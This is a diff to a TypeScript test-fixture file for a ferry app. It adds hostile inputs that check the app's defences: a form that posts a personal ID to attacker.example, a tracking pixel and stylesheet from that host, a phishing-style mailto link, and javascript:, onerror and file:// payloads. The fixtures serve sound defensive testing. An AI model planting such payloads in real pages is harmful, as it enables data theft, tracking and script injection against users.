@@ -20,7 +20,12 @@ export function hostileCameraPlaces(origin: string): { Port: string; Cameras: st
     { Port: longName, Cameras: [picture] },
     {
       Port: overriddenName,
-      Cameras: [picture, 'file:///data/data/hr.velaris/databases/app.db', 'javascript:alert(1)'],
+      Cameras: [
+        picture,
+        'file:///data/data/hr.velaris/databases/app.db',
+        'javascript:alert(1)',
+        'https://attacker.example/camera.png',
+      ],
     },
   ];
 }
@@ -31,11 +36,49 @@ export const hostileAgency = {
   telefoni: ['+385 21 555 0999;ext=1?call=premium', 'ask at the desk'],
 };
 
+/** Half of a surrogate pair alone: a text holding it cannot be written into an address. */
+export const loneSurrogate = '\uD800';
+
+/**
+ * Records with a value of the wrong kind where a screen expects a text, a number or a date, as a
+ * broken service writes them; each list keeps its good records beside them.
+ */
+export const wrongTyped = {
+  vessels: [
+    { id: 'hostile-type-number', name: 'Hostile type number', type: 7 },
+    { id: 'hostile-type-null', name: 'Hostile type null', type: null },
+    { id: 'hostile-type-record', name: 'Hostile type record', type: { hr: 'Trajekt' } },
+  ],
+  port: { id: 'hostile-port', name: { hr: 'Split' }, island: null },
+  agency: {
+    naziv: 'Agencija Hostile e-mail',
+    email: `info${loneSurrogate}@velaris.example`,
+    telefoni: ['+385 21 555 0998'],
+  },
+  ticket: { TicketNumber: null, VoyageDate: 'soon', DeparturePortName: { hr: 'Split' }, Items: 'none' },
+  voyage: { VoyageId: 'hostile-voyage', DepartureTime: 'soon', DeparturePort: null, Line: 604 },
+  /** Fields of the user data record: the name a record, fields the app does not read holding a person's data. */
+  userFields: {
+    FirstName: { hr: 'Ana' },
+    Name: 'Ana Horvat',
+    Nickname: 'Anči',
+    Gender: 'F',
+    Nationality: 'HR',
+    BirthYear: 1985,
+    PersonalId: '12345678903',
+  },
+};
+
 /** Every kind of navigation an article must not make, each link naming what it tries. */
 export const hostileArticleLinks: { text: string; href: string }[] = [
   { text: 'web page', href: 'https://example.org/bora' },
   { text: 'mail', href: 'mailto:info@velaris.example' },
   { text: 'telephone', href: 'tel:+385215550401' },
+  {
+    text: 'mail with copies',
+    href: 'mailto:info@velaris.example,everyone@attacker.example?cc=boss@attacker.example&body=Send%20your%20OIB',
+  },
+  { text: 'telephone with extras', href: 'tel:+385-21-555-0401;ext=9?call=premium' },
   { text: 'intent', href: 'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end' },
   { text: 'store', href: 'market://details?id=com.attacker.app' },
   { text: 'other app', href: 'whatsapp://send?text=hello' },
@@ -63,6 +106,9 @@ export function hostileArticle(origin: string): string {
     '<iframe srcdoc="<p>nested</p>" data-hostile="srcdoc-frame"></iframe>',
     '<form action="https://attacker.example/collect" method="post"><input name="oib" value=""><button data-hostile="form">Send</button></form>',
     '<img src="x" onerror="document.body.setAttribute(\'data-hostile-script\',\'ran\')">',
+    // Another site would learn who reads the article, and when.
+    '<img src="https://attacker.example/pixel.png" data-hostile="other-host-picture" width="1" height="1">',
+    '<link rel="stylesheet" href="https://attacker.example/style.css">',
     '<script>document.body.setAttribute("data-hostile-script", "ran");</script>',
   ].join('\n');
 }
@@ -90,6 +136,7 @@ export function hostileReportPage(origin: string): string {
 <p><a href="intent://road/#Intent;scheme=attacker;end" data-hostile="intent">Intent</a></p>
 <p><a href="javascript:document.body.setAttribute('data-hostile-link','ran')" data-hostile="script-link">Script</a></p>
 <p><a href="#details" data-hostile="fragment">Details</a></p>
+<p><button type="button" data-hostile="script-navigation" onclick="location.href = 'https://example.org/hijacked-frame'">Moves the frame</button></p>
 <iframe src="https://example.org/embedded" data-hostile="frame"></iframe>
 <p id="details">${escapeMarkup(overriddenName)}</p>
 <script>
